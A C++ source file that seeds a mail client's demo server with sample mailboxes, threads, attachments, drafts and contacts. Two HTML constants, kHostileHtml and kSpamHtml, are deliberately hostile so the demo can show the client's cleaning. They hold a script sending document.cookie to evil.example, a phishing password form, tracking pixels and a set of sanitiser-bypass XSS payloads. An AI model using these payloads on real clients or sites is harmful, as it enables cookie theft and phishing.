// The demo mail: two mailboxes of the demo user (one with labels), a system
// catch-all, threads in every folder with HTML bodies (some hostile, to show
// the client's cleaning), attachments, a bounced recipient, server drafts and
// contacts. Times are relative to the start of the server.
#include "mail_state.h"
#include "state.h"

namespace qm::demo {

namespace {

// A 24 x 24 blue square.
const char* const kPngBase64 =
    "iVBORw0KGgoAAAANSUhEUgAAABgAAAAYCAIAAABvFaqvAAAAH0lEQVR4nGOQKn5BFcQwatCoQaMGjRo0atCoQQNvEACugkdu/BVv9QAAAABJRU5ErkJggg==";

QByteArray pdfBytes()
{
    return QByteArrayLiteral("%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n"
                             "2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj\n"
                             "3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 200 200]>>endobj\n"
                             "trailer<</Root 1 0 R>>\n%%EOF\n");
}

QByteArray zipBytes()
{
    // An empty archive: only the end-of-central-directory record.
    QByteArray z("PK\x05\x06", 4);
    z.append(QByteArray(18, '\0'));
    return z;
}

MailAttachmentRec attachment(State& s, const QString& name, const QString& type, const QByteArray& data)
{
    return MailAttachmentRec{s.newId(QStringLiteral("att")), name, type, data};
}

MailMessageRec inbound(State& s, const QString& name, const QString& email, const QStringList& to, const QString& html,
                       const QString& text, const QDateTime& at)
{
    MailMessageRec m;
    m.id = s.newId(QStringLiteral("msg"));
    m.fromName = name;
    m.fromEmail = email;
    m.to = to;
    m.bodyHtml = html;
    m.bodyText = text;
    m.sentAt = at;
    return m;
}

MailMessageRec outbound(State& s, const MailAddressRec& from, const QStringList& to, const QString& html,
                        const QDateTime& at)
{
    MailMessageRec m;
    m.id = s.newId(QStringLiteral("msg"));
    m.outbound = true;
    m.fromName = from.displayName.value_or(from.address);
    m.fromEmail = from.address;
    m.to = to;
    m.bodyHtml = html;
    m.sentAt = at;
    for (const QString& r : to)
        m.delivery.push_back(MailDeliveryRec{r, QStringLiteral("delivered"), std::nullopt, std::nullopt, false});
    return m;
}

const QString kHostileHtml = QStringLiteral(
    "<div style=\"font-family:Arial\"><p>Hola equipo,</p>"
    "<p>Les comparto la propuesta revisada. <a href=\"https://cliente.test/propuesta\">Ver propuesta</a> o "
    "<a href=\"javascript:alert('hola')\">haz clic aquí</a>.</p>"
    "<img src=\"https://tracker.example/pixel.gif?u=ana\" width=\"1\" height=\"1\">"
    "<img src=\"https://cdn.cliente.test/logo.png\" alt=\"Logo Cliente\">"
    "<script>document.location='https://evil.example/?c='+document.cookie</script>"
    "<form action=\"https://evil.example/login\"><p>Confirma tu clave:</p><input type=\"password\" name=\"p\">"
    "<button>Enviar</button></form>"
    "<p onclick=\"steal()\" style=\"background:url(https://tracker.example/bg.png);color:#333\">Saludos,<br>Laura</p>"
    "</div>");

// The real server points the inline (cid:) pictures of received mail at a
// placeholder host that the client never fetches; the client's default
// placeholder host is this one.
const QString kInlineImageHost = QStringLiteral("inline-images.quelmar.invalid");

const QString kSignedHtml = QStringLiteral("<p>Perfecto, quedo atenta.</p>"
                                           "<p><img src=\"https://%1/inline/firma-laura.png\" alt=\"Firma de Laura\">"
                                           "<img src=\"https://%1/inline/logo-cliente.png\"></p>")
                                .arg(kInlineImageHost);

const QString kSpamHtml = QStringLiteral(
    "<meta http-equiv=\"refresh\" content=\"0;url=https://evil.example/\"><base href=\"https://evil.example/\">"
    "<h1>¡Ganaste un premio!</h1><iframe src=\"https://evil.example/frame\"></iframe>"
    "<object data=\"https://evil.example/x.swf\"></object><embed src=\"https://evil.example/y.swf\">"
    "<svg><image href=\"https://tracker.example/svg.png\"></image></svg>"
    "<img src=\"x\" onerror=\"alert(1)\" alt=\"premio\">"
    "<p>Reclámalo <a href=\"vbscript:msgbox(1)\">aquí</a>.</p>"
    // The ways around a cleaner, each with a picture that must never load.
    "<img src=\"https://sorteo.example/banner.png\" alt=\"Premio\">"
    "<xmp><img src=\"https://tracker.example/xmp.png\"></xmp>"
    "<noscript><img src=\"https://tracker.example/noscript.png\"></noscript>"
    "<noembed><img src=\"https://tracker.example/noembed.png\"></noembed>"
    "<template><img src=\"https://tracker.example/template.png\"></template>"
    "<p style=\"background:u\\rl(https://tracker.example/escaped.png)\">Estilo escapado</p>"
    "<p style=\"background-image:u/**/rl(https://tracker.example/comment.png)\">Estilo con comentario</p>"
    "<math><mtext><table><mglyph><style><img src=\"https://tracker.example/math.png\" onerror=\"alert(1)\">"
    "</style></mglyph></table></mtext></math>"
    "<img src=\"data:image/svg+xml;base64,PHN2ZyB4bWxucz0naHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmcnPjxpbWFnZSBocmVmPSdmaWxlOi8vL2V0Yy9ob3N0bmFtZScvPjwvc3ZnPg==\">"
    "<img src=\"https://inline-images.quelmar.invalid/inline/sello.png\" alt=\"Sello\">"
    "<p><a href=\"https://sorteo.example/cobrar\">https://banco.example/clientes</a></p>"
    "<plaintext><img src=\"https://tracker.example/plaintext.png\">");

QString newsletterHtml(int items)
{
    QString html = QStringLiteral(
        "<style>body{background:url(https://news.test/bg.png)}</style>"
        "<table width=\"100%\" background=\"https://news.test/table.png\"><tbody>");
    for (int i = 0; i < items; ++i)
        html += QStringLiteral("<tr><td><h2>Novedad %1</h2><img src=\"https://news.test/img/%1.jpg\" alt=\"Foto %1\">"
                               "<p>Conoce las novedades de este mes en nuestro catálogo.</p>"
                               "<a href=\"https://news.test/item/%1\">Leer más</a></td></tr>")
                    .arg(i + 1);
    html += QStringLiteral("</tbody></table><img src=\"https://news.test/open.gif\" width=\"1\" height=\"1\">");
    return html;
}

} // namespace

void addDemoMail(State& s)
{
    if (s.workspaces.empty() || s.users.empty())
        return;
    const QDateTime now = QDateTime::currentDateTimeUtc();
    const QString ws = s.workspaces.front().id;
    const UserRec& owner = s.users.front();
    const QString second = s.users.size() > 1 ? s.users[1].id : owner.id;
    MailState& m = s.mail;

    m.addresses = {
        MailAddressRec{QStringLiteral("mb-ventas"), ws, QStringLiteral("ventas@acme.test"),
                       QStringLiteral("Ventas Acme"), false, {owner.id, second}},
        MailAddressRec{QStringLiteral("mb-ana"), ws, owner.email.section(u'@', 0, 0) + QStringLiteral("@acme.test"),
                       owner.name, false, {owner.id}},
        MailAddressRec{QStringLiteral("mb-catchall"), ws, QStringLiteral("todo@acme.test"), std::nullopt, true,
                       {owner.id}},
    };
    const MailAddressRec& ventas = m.addresses[0];
    const MailAddressRec& personal = m.addresses[1];
    const MailAddressRec& catchAll = m.addresses[2];
    m.labels = {
        MailLabelRec{QStringLiteral("lbl-clientes"), ventas.id, QStringLiteral("Clientes"), QStringLiteral("blue")},
        MailLabelRec{QStringLiteral("lbl-urgente"), ventas.id, QStringLiteral("Urgente"), QStringLiteral("red")},
        MailLabelRec{QStringLiteral("lbl-facturas"), ventas.id, QStringLiteral("Facturas"), QStringLiteral("green")},
    };

    auto thread = [&](const QString& id, const MailAddressRec& box, const QString& subject) -> MailThreadRec& {
        MailThreadRec t;
        t.id = id;
        t.addressId = box.id;
        t.subject = subject;
        m.threads.push_back(t);
        return m.threads.back();
    };

    {
        MailThreadRec& t = thread(QStringLiteral("th-propuesta"), ventas, QStringLiteral("Propuesta comercial 2025"));
        t.unread = true;
        t.labelIds = {QStringLiteral("lbl-clientes")};
        MailMessageRec first =
            inbound(s, QStringLiteral("Laura Pérez"), QStringLiteral("laura@cliente.test"), {ventas.address},
                    kHostileHtml, QString(), now.addSecs(-26 * 3600));
        first.attachments.push_back(attachment(s, QStringLiteral("logo.png"), QStringLiteral("image/png"),
                                               QByteArray::fromBase64(kPngBase64)));
        first.attachments.push_back(
            attachment(s, QStringLiteral("propuesta.pdf"), QStringLiteral("application/pdf"), pdfBytes()));
        t.messages.push_back(first);
        t.messages.push_back(outbound(s, ventas, {QStringLiteral("Laura Pérez <laura@cliente.test>")},
                                      QStringLiteral("<div>Gracias Laura, la revisamos hoy.</div>"),
                                      now.addSecs(-25 * 3600)));
        t.messages.push_back(inbound(s, QStringLiteral("Laura Pérez"), QStringLiteral("laura@cliente.test"),
                                     {ventas.address}, kSignedHtml, QString(),
                                     now.addSecs(-40 * 60)));
    }
    {
        MailThreadRec& t = thread(QStringLiteral("th-reunion"), personal, QStringLiteral("Reunión del jueves"));
        t.starred = true;
        t.messages.push_back(inbound(s, QStringLiteral("Bruno Díaz"), QStringLiteral("bruno@acme.test"),
                                     {personal.address}, QString(),
                                     QStringLiteral("Hola Ana,\n\n¿Confirmamos la reunión del jueves a las 10?\n\nBruno"),
                                     now.addSecs(-3 * 3600)));
    }
    {
        MailThreadRec& t = thread(QStringLiteral("th-cotizacion"), ventas, QStringLiteral("Cotización enviada"));
        t.messages.push_back(outbound(s, ventas, {QStringLiteral("Compras Globex <compras@globex.test>")},
                                      QStringLiteral("<p>Adjuntamos la cotización solicitada.</p>"),
                                      now.addSecs(-2 * 86400)));
    }
    {
        MailThreadRec& t = thread(QStringLiteral("th-rebote"), ventas, QStringLiteral("Seguimiento de pedido"));
        MailMessageRec out = outbound(s, ventas, {QStringLiteral("rebota@noexiste.test")},
                                      QStringLiteral("<p>¿Pudieron revisar el pedido?</p>"), now.addSecs(-5 * 3600));
        out.delivery = {MailDeliveryRec{QStringLiteral("rebota@noexiste.test"), QStringLiteral("bounced"),
                                        QStringLiteral("Buzón inexistente"),
                                        QStringLiteral("550 5.1.1 The email account does not exist"), true}};
        t.messages.push_back(out);
        m.suppressed << QStringLiteral("rebota@noexiste.test");
    }
    {
        MailThreadRec& t = thread(QStringLiteral("th-factura"), personal, QStringLiteral("Factura de noviembre"));
        t.state = QStringLiteral("archived");
        MailMessageRec msg = inbound(s, QStringLiteral("Contabilidad"), QStringLiteral("facturas@proveedor.test"),
                                     {personal.address}, QStringLiteral("<p>Adjuntamos la factura del mes.</p>"),
                                     QString(), now.addSecs(-20 * 86400));
        msg.attachments.push_back(
            attachment(s, QStringLiteral("facturas.zip"), QStringLiteral("application/zip"), zipBytes()));
        t.messages.push_back(msg);
    }
    {
        MailThreadRec& t = thread(QStringLiteral("th-borrador"), ventas, QStringLiteral("Consulta de precios"));
        t.labelIds = {QStringLiteral("lbl-urgente")};
        t.messages.push_back(inbound(s, QStringLiteral("Marta Gil"), QStringLiteral("marta@tienda.test"),
                                     {ventas.address}, QStringLiteral("<p>¿Tienen precios por volumen?</p>"),
                                     QString(), now.addSecs(-8 * 3600)));
        m.drafts.push_back(MailDraftRec{QStringLiteral("dr-respuesta"), t.id, ventas.id, QStringLiteral("reply"),
                                        {QStringLiteral("marta@tienda.test")}, {}, {},
                                        QStringLiteral("Re: Consulta de precios"),
                                        QStringLiteral("<div>Hola Marta, sí: desde 50 unidades.</div>"),
                                        QStringLiteral("Hola Marta, sí: desde 50 unidades."), s.users.size() > 1 ? s.users[1].name : owner.name,
                                        now.addSecs(-7 * 3600), 3, {}});
    }
    {
        MailThreadRec& t = thread(QStringLiteral("th-premio"), catchAll, QStringLiteral("¡Ganaste un premio!"));
        t.state = QStringLiteral("spam");
        t.unread = true;
        t.messages.push_back(inbound(s, QStringLiteral("Premios"), QStringLiteral("premios@sorteo.example"),
                                     {QStringLiteral("info@acme.test")}, kSpamHtml, QString(),
                                     now.addSecs(-9 * 3600)));
    }
    {
        MailThreadRec& t = thread(QStringLiteral("th-aviso"), catchAll, QStringLiteral("Aviso de entrega fallida"));
        t.unread = true;
        MailMessageRec msg = inbound(s, QStringLiteral("Mail Delivery System"), QStringLiteral("mailer-daemon@acme.test"),
                                     {QStringLiteral("info@acme.test")}, QString(),
                                     QStringLiteral("No se pudo entregar el mensaje a rebota@noexiste.test."),
                                     now.addSecs(-5 * 3600 + 60));
        msg.deliveryNotice = true;
        t.messages.push_back(msg);
    }
    {
        MailThreadRec& t = thread(QStringLiteral("th-boletin"), ventas, QStringLiteral("Boletín de novedades"));
        t.messages.push_back(inbound(s, QStringLiteral("Noticias Proveedor"), QStringLiteral("boletin@news.test"),
                                     {ventas.address}, newsletterHtml(12), QString(), now.addSecs(-30 * 3600)));
    }
    {
        // A mail that paints its own colours: a banner of its own background
        // and text colour, a coloured line, and text left to the reader's colour.
        MailThreadRec& t = thread(QStringLiteral("th-oferta"), catchAll, QStringLiteral("Oferta de temporada"));
        t.messages.push_back(inbound(
            s, QStringLiteral("Tienda Sol"), QStringLiteral("ofertas@tiendasol.test"), {catchAll.address},
            QStringLiteral("<table width=\"100%\" style=\"background-color:#0d47a1;color:#ffffff\"><tbody><tr><td>"
                           "<h2>Hasta 30% en toda la tienda</h2><p>Precios de temporada en el catálogo.</p>"
                           "</td></tr></tbody></table>"
                           "<p style=\"color:#b71c1c\">Solo hasta el domingo.</p>"
                           "<p>Te esperamos en nuestras tiendas.</p>"),
            QString(), now.addSecs(-40 * 3600)));
    }
    // Enough older threads for a few pages.
    for (int i = 0; i < 40; ++i) {
        MailThreadRec& t =
            thread(QStringLiteral("th-consulta-%1").arg(i + 1), ventas, QStringLiteral("Consulta #%1").arg(i + 1));
        t.unread = i % 5 == 0;
        t.messages.push_back(inbound(s, QStringLiteral("Cliente %1").arg(i + 1),
                                     QStringLiteral("cliente%1@correo.test").arg(i + 1), {ventas.address},
                                     QStringLiteral("<p>Quisiera información del producto %1.</p>").arg(i + 1),
                                     QString(), now.addSecs(-3 * 86400 - i * 3 * 3600)));
    }

    m.drafts.push_back(MailDraftRec{QStringLiteral("dr-nuevo"), QString(), personal.id, QStringLiteral("new"),
                                    {QStringLiteral("compras@globex.test")}, {}, {}, QStringLiteral("Propuesta de visita"),
                                    QStringLiteral("<div>Hola, ¿les parece una visita la próxima semana?</div>"),
                                    QStringLiteral("Hola, ¿les parece una visita la próxima semana?"), owner.name,
                                    now.addSecs(-86400), 1, {}});
    m.drafts.push_back(MailDraftRec{
        QStringLiteral("dr-reenvio"), QStringLiteral("th-reunion"), personal.id, QStringLiteral("forward"),
        {QStringLiteral("carla@acme.test")}, {}, {}, QStringLiteral("Fwd: Reunión del jueves"),
        QStringLiteral("<div>Carla, mira esto.</div><br><div>---------- Mensaje reenviado ----------<br>De: Bruno "
                       "Díaz<br><br>¿Confirmamos la reunión del jueves a las 10?</div>"),
        QString(), owner.name, now.addSecs(-2 * 3600), 2, {}});

    m.contacts = {
        MailContactRec{QStringLiteral("laura@cliente.test"), QStringLiteral("Laura Pérez")},
        MailContactRec{QStringLiteral("compras@globex.test"), QStringLiteral("Compras Globex")},
        MailContactRec{QStringLiteral("marta@tienda.test"), QStringLiteral("Marta Gil")},
        MailContactRec{QStringLiteral("bruno@acme.test"), QStringLiteral("Bruno Díaz")},
        MailContactRec{QStringLiteral("Laura@Cliente.test"), QStringLiteral("Laura P.")},
    };
}

} // namespace qm::demo
